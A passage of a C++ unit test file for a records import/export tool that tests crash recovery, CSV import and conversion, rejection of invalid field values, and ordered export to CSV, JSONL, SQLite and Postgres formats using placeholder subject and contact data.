  const uint64_t writes = whole.writes() - writes0, syncs = whole.syncs() - syncs0;
  const std::string after = records(whole, o.dir);
  ASSERT_NE(before, after);
  enum Mode { KillAtWrite, KillAtSync, FailWrite, FailSync };
  for (Mode mode : {KillAtWrite, KillAtSync, FailWrite, FailSync}) {
    const bool at_sync = mode == KillAtSync || mode == FailSync;
    for (uint64_t k = 1; k <= (at_sync ? syncs : writes); ++k) {
      SCOPED_TRACE("mode " + std::to_string(int(mode)) + " at " + std::to_string(k));
      MemoryFileSystem mem;
      load(mem);
      if (mode == KillAtWrite) mem.kill_at_write(k);
      if (mode == KillAtSync) mem.kill_at_sync(k);
      if (mode == FailWrite) mem.fail_write(int(k), EIO);
      if (mode == FailSync) mem.fail_sync(int(k), EIO);
      std::string refused;
      try {
        import_folder(mem, o);
      } catch (const ToolError& e) { refused = e.what(); }
      if (mode == KillAtWrite || mode == KillAtSync) mem.crash(MemoryFileSystem::Crash::Tear, k);
      mem.clear_faults();
      {
        Engine recovery(mem, o.dir, nullptr);  // the next run replays or forgets the log
        for (int i = 0; i < storage::kFileCount; ++i) {
          recovery.OPEN(FileId(i));
          ASSERT_EQ(recovery.ERRORCODE(), 0) << storage::describe(recovery.log_notice());
        }
        recovery.close_all();
      }
      const std::string now = records(mem, o.dir);
      EXPECT_TRUE(now == before || now == after);
      if (refused.empty()) {
        EXPECT_EQ(now, after);
      } else if (now == after) {
        EXPECT_NE(refused.find("the next start of the program adds every one of them or none"),
                  std::string::npos)
            << refused;
      }
    }
  }
}

TEST_F(Folder, CsvFromElsewhereNamesFieldsWithoutPrefixInAnyOrder) {
  ::mkdir(path("in").c_str(), 0777);
  write_file(path("in/contacts.csv"),
             "officer,Name,date,text\nJRK,SMITH ANN,12/15/2026,\"first line\nsecond\"\nABC,SMITH "
             "ANN,2026-12-19,\n");
  ImportResult r = do_import(path("dst"), Format::Csv, path("in/contacts.csv"));
  ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
  do_export(path("dst"), Format::Csv, path("out"));
  EXPECT_EQ(read_file(path("out/CONTACTS.csv")),
            "RECNO,CON:NAME,CON:DATE,CON:CONTACT,CON:OFFICER,CON:LOCATION,CON:TEXT\r\n"
            "1,SMITH ANN,2026-12-15,0,JRK,,\"FIRST LINE\nSECOND\"\r\n"
            "2,SMITH ANN,2026-12-19,0,ABC,,\r\n");
  EXPECT_EQ(read_file(path("out/SUBJECT.csv")).find('\n'),
            read_file(path("out/SUBJECT.csv")).size() - 1);
}

// Records from elsewhere, written as people write them: names in mixed case, numbers with
// their punctuation, letters outside code page 437. They come in as the forms would have
// stored them, so that a contact is found under its subject's name in key order (as contact
// processing reads it), and they come out and back in unchanged.
TEST_F(Folder, ImportedValuesTakeTheFormsFormAndRoundTrip) {
  ::mkdir(path("in").c_str(), 0777);
  write_file(path("in/SUBJECT.csv"),
             "name,moniker,phone,hgt,ssn,zip\n"
             "Garcia Rosa,La Güera,714-555-9876,\"5'10\"\"\",123-45-6789,92701-0000\n"
             "Nguyễn Văn An,,(714) 555-0199,6',,\n");
  write_file(path("in/CONTACTS.csv"),
             "name,date,officer,location,text\n"
             "Garcia Rosa,2026-12-15,jrk,Corner of 5th,seen near the café\n"
             "NGUYEN VAN AN,2026-12-16,abc,Đà Nẵng market,\n");
  const ImportResult r = do_import(path("dst"), Format::Csv, path("in"), false, false);
  ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
  EXPECT_EQ(r.unknown_subjects, 0u);
  EXPECT_EQ(r.conformed.upper_cased, 9u);
  EXPECT_EQ(r.conformed.folded, 2u);   // the name NGUYEN VAN AN, the market's DA NANG
  EXPECT_EQ(r.conformed.numbers, 6u);  // every number written with its punctuation
  Engine db(fs_, path("dst"), nullptr);
  db.set(SUB.NAME, "NGUYEN VAN AN");
  db.GET(FileId::Subject, SUB.SUB_KEY);
  ASSERT_EQ(db.ERRORCODE(), 0);
  EXPECT_EQ(db.str(SUB.NAME), std::string("NGUYEN VAN AN") + std::string(17, ' '));
  EXPECT_EQ(db.num(SUB.PHONE), 7145550199.0);
  EXPECT_EQ(db.num(SUB.HGT), 600);
  db.set(SUB.NAME, "GARCIA ROSA");
  db.GET(FileId::Subject, SUB.SUB_KEY);
  ASSERT_EQ(db.ERRORCODE(), 0);
  EXPECT_EQ(db.str(SUB.MONIKER).substr(0, 8),
            "LA G\x9A"
            "ERA");  // Ü
  EXPECT_EQ(db.num(SUB.PHONE), 7145559876.0);
  EXPECT_EQ(db.num(SUB.HGT), 510);
  EXPECT_EQ(db.num(SUB.SSN), 123456789.0);
  EXPECT_EQ(db.num(SUB.ZIP), 927010000.0);
  // Each subject's contacts, read in key order while the name is the subject's.
  for (const char* name : {"GARCIA ROSA", "NGUYEN VAN AN"}) {
    SCOPED_TRACE(name);
    db.CLEAR(FileId::Contacts);
    db.set(CON.NAME, name);
    db.SET(CON.CONTACT_KEY, CON.CONTACT_KEY);
    db.NEXT(FileId::Contacts);
    ASSERT_EQ(db.ERRORCODE(), 0);
    EXPECT_EQ(db.str(CON.NAME).substr(0, std::strlen(name)), name);
    if (name[0] != 'G') continue;
    EXPECT_EQ(db.str(CON.OFFICER), "JRK");
    EXPECT_EQ(db.memo(CON.TEXT).text().substr(0, 18), "SEEN NEAR THE CAF\x90");  // É
  }
  db.close_all();
  // Out and back in: the same records, nothing more to change.
  do_export(path("dst"), Format::Csv, path("out"));
  const ImportResult again = do_import(path("dst2"), Format::Csv, path("out"), false, false);
  ASSERT_TRUE(again.ok()) << to_text(again.problems.at(0));
  EXPECT_EQ(again.conformed.upper_cased + again.conformed.folded + again.conformed.numbers, 0u);
  EXPECT_EQ(records(path("dst")), records(path("dst2")));
}

// A record filed under no subject's name is refused with its line (the check of --append
// counts the subjects on file too); --allow-unknown-subjects lets it through, counted. What
// no form could store is refused with its line, field and reason.
TEST_F(Folder, ImportRefusesRecordsOfNoSubjectAndValuesNoFormStores) {
  make_fixture(path("src"));
  ::mkdir(path("in").c_str(), 0777);
  write_file(path("in/CONTACTS.csv"),
             "name,date,officer\n"
             "Garcia Rosa,2026-12-20,ABC\n"
             "Morales Hector,2026-12-21,ABC\n"
             "Abbott Ken,2026-12-22,ABC\n");
  const std::string before = records(path("src"));
  ImportResult r = do_import(path("src"), Format::Csv, path("in/CONTACTS.csv"), true, false);
  ASSERT_EQ(r.problem_count, 2u);  // told in the order of the lines
  EXPECT_EQ(to_text(r.problems.at(0)),
            "CONTACTS.csv:3: CON:NAME: \"MORALES HECTOR\" is no subject's name (import the "
            "subject too, or give --allow-unknown-subjects)");
  EXPECT_EQ(to_text(r.problems.at(1)).rfind("CONTACTS.csv:4: CON:NAME: \"ABBOTT KEN\"", 0), 0u);
  EXPECT_EQ(records(path("src")), before);
  r = do_import(path("src"), Format::Csv, path("in/CONTACTS.csv"), true, true);
  ASSERT_TRUE(r.ok());
  EXPECT_EQ(r.records[int(FileId::Contacts)], 3u);
  EXPECT_EQ(r.unknown_subjects, 2u);
  EXPECT_EQ(summary_lines(r).back(),
            "2 records loaded under a name that is no subject's, or naming such an associate "
            "(--allow-unknown-subjects; corvane-check --orphans lists them)");

  struct Bad {
    const char* csv;
    const char* expected;
  } cases[] = {
      {"name,phone\nSMITH ANN,nan\n",
       "SUBJECT.csv:2: SUB:PHONE: no number of the form (###) ###-#### (nan)"},
      {"name,wgt\nSMITH ANN,-inf\n", "SUBJECT.csv:2: SUB:WGT: no number of the form ### (-inf)"},
      {"name,ssn\nSMITH ANN,123-456-789\n",
       "SUBJECT.csv:2: SUB:SSN: no number of the form ###-##-####"},
      {"name,gmadmit\nSMITH ANN,maybe\n",
       "SUBJECT.csv:2: SUB:GMADMIT: too long: 5 characters, at most 1"},
      {"name,search\nSMITH ANN,X\n", "SUBJECT.csv:2: SUB:SEARCH: not one of N, Y"},
  };
  for (const Bad& b : cases) {
    SCOPED_TRACE(b.expected);
    write_file(path("in/SUBJECT.csv"), b.csv);
    r = do_import(path("new"), Format::Csv, path("in/SUBJECT.csv"), false, false);
    ASSERT_EQ(r.problem_count, 1u);
    EXPECT_EQ(to_text(r.problems.at(0)), b.expected);
    EXPECT_FALSE(fsys::exists(path("new")));
  }
}

// A new set's key files are built without the note check, which is needless for notes the
// importer has just written block after block: the files must be those that BUILD with the
// check makes, byte for byte, the memo files' free chains (empty) included.
TEST_F(Folder, ANewSetIsTheSameAsBuiltWithTheNoteCheck) {
  ::mkdir(path("in").c_str(), 0777);
  // A note of `lines` lines of the box's width w, the last one `last` characters long.
  auto box = [](size_t w, size_t lines, size_t last) {
    std::string t;
    for (size_t i = 0; i < lines; ++i) {
      if (i) t += '\n';
      for (size_t k = 0; k < (i + 1 == lines ? last : w); ++k) t += char('A' + (i + k) % 26);
    }
    return t;
  };
  // Notes of one block, of exactly one full block (252 characters), one past it, the longest
  // and none; record numbers with gaps (deleted slots).
  const std::pair<size_t, size_t> notes[] = {{1, 10}, {6, 2}, {6, 3}, {6, 50}, {0, 0}, {2, 1}};
  std::string contacts = "RECNO,NAME,DATE,TEXT\n";
  uint32_t recno = 1;
  for (auto [lines, last] : notes) {
    contacts += std::to_string(recno) + ",SMITH ANN,2026-12-1" + std::to_string(recno % 10) +
                ",\"" + box(50, lines, last) + "\"\n";
    recno += 1 + recno % 3;
  }
  write_file(path("in/CONTACTS.csv"), contacts);
  write_file(path("in/HISTORY.csv"), "RECNO,NAME,TEXT\n3,DOE JOHN,\"" + box(60, 10, 60) +
                                         "\"\n5,DOE JOHN,SHORT\n6,DOE JOHN,\n8,DOE JOHN,\"" +
                                         box(60, 5, 24) + "\"\n");
  ImportResult r = do_import(path("dst"), Format::Csv, path("in"));
  ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));

  fsys::copy(path("dst"), path("checked"));
  {
    Engine db(fs_, path("checked"), nullptr);
    for (FileId f : {FileId::Contacts, FileId::History}) {
      db.BUILD(f);
      ASSERT_EQ(db.ERRORCODE(), 0);
    }
  }
  for (const char* name : {"CONTACTS.MEM", "HISTORY.MEM", "CONTACTS.DAT", "HISTORY.DAT",
                           "CONTACTS.K01", "HISTORY.K01"})
    EXPECT_EQ(read_file(path("dst/") + name), read_file(path("checked/") + name)) << name;
  EXPECT_EQ(read_file(path("dst/CONTACTS.MEM")).size(), 6u + 7 * 256);  // 1+1+2+2+0+1 blocks
}

// The records are read by threads of their own, each taking runs of record numbers in
// turn, while the rows are written: the rows come out in record order whatever the runs
// hold (record numbers left unused are deleted slots), and a file found damaged part way
// through still ends the export with its one-line reason, leaving no output behind, for
// every format.
TEST_F(Folder, RunsOfRecordsReadSideBySideComeOutInOrderAndDamageEndsTheExport) {
  ::mkdir(path("in").c_str(), 0777);
  std::string contacts = "RECNO,CON:NAME,CON:DATE,CON:TEXT\r\n";
  std::string want = "RECNO,CON:NAME,CON:DATE,CON:CONTACT,CON:OFFICER,CON:LOCATION,CON:TEXT\r\n";
  for (int n = 1; n <= 5000; ++n) {
    if (n % 7 == 3 || (n > 1100 && n < 2200)) continue;  // a whole run of deleted slots too
    const std::string name = "SMITH " + std::to_string(n);
    contacts += std::to_string(n) + "," + name + ",2026-12-19,NOTE " + std::to_string(n) + "\r\n";
    want += std::to_string(n) + "," + name + ",2026-12-19,0,,,NOTE " + std::to_string(n) + "\r\n";
  }
  std::string subjects = "RECNO,SUB:NAME\r\n";
  for (int n = 1; n <= 1600; n += 1 + n % 3)
    subjects += std::to_string(n) + ",JONES " + std::to_string(n % 50) + "\r\n";
  write_file(path("in/CONTACTS.csv"), contacts);
  write_file(path("in/SUBJECT.csv"), subjects);
  ImportResult r = do_import(path("src"), Format::Csv, path("in"));
  ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
  do_export(path("src"), Format::Csv, path("whole"));
  EXPECT_EQ(read_file(path("whole/CONTACTS.csv")), want);
  // The SQLite file is the same when the files are built in parts of 700 record numbers:
  // the first of SUBJECT in the output itself, the others brought into it.
  do_export(path("src"), Format::Sqlite, path("whole.sqlite"));
  do_export(path("src"), Format::Sqlite, path("parts.sqlite"), {}, 700);
  const std::string whole = sqlite_contents(path("whole.sqlite"));
  EXPECT_EQ(sqlite_contents(path("parts.sqlite")), whole);
  EXPECT_NE(whole.find("\n1:4999|3:SMITH 4999|3:2026-12-19|1:0|5:|5:|3:NOTE 4999\n"),
            std::string::npos);
  EXPECT_NE(whole.find("\n3:ok\n"), std::string::npos);

  // The notes of the last records lie past the end of the memo file.
  fsys::resize_file(path("src/CONTACTS.MEM"), 6 + 2000 * 256);
  const std::pair<Format, const char*> formats[] = {{Format::Csv, "out-csv"},
                                                    {Format::Jsonl, "out.jsonl"},
                                                    {Format::Sqlite, "out.sqlite"},
                                                    {Format::Postgres, "out.sql"}};
  std::string damage;
  for (auto [format, out] : formats) {
    SCOPED_TRACE(out);
    try {
      do_export(path("src"), format, path(out));
      ADD_FAILURE() << "exported";
    } catch (const ToolError& e) {
      EXPECT_NE(std::string(e.what()).find("CONTACTS.MEM"), std::string::npos) << e.what();
      damage = e.what();
    }
    if (format == Format::Csv) {
      EXPECT_FALSE(fsys::exists(path("out-csv/CONTACTS.csv")));
      EXPECT_FALSE(fsys::exists(path("out-csv/CONTACTS.csv.tmp")));
    } else {
      EXPECT_FALSE(fsys::exists(path(out)));
      EXPECT_FALSE(fsys::exists(path(std::string(out) + ".tmp")));
    }
  }
  // In parts, the damage is told as the first damaged record's, and no part is left behind.
  try {
    do_export(path("src"), Format::Sqlite, path("out.sqlite"), {}, 700);
    ADD_FAILURE() << "exported";
  } catch (const ToolError& e) { EXPECT_EQ(e.what(), damage); }
  for (const auto& e : fsys::directory_iterator(path("")))
    EXPECT_NE(e.path().filename().string().rfind("out.sqlite", 0), 0u) << e.path();
}

}  // namespace
}  // namespace corvane::records_io
